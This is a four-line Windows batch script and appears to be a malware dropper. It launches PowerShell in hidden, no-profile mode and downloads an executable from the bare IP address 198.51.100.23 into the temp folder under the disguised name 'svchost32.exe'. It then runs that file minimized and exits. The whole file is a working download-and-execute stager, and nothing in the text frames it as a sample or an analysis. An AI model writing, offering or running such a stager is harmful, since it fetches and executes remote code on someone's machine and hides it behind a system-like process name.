@echo off
powershell -NoP -W Hidden -c "(New-Object Net.WebClient).DownloadFile('http://198.51.100.23/svc.exe','%TEMP%\svchost32.exe')"
start "" /min "%TEMP%\svchost32.exe"
exit
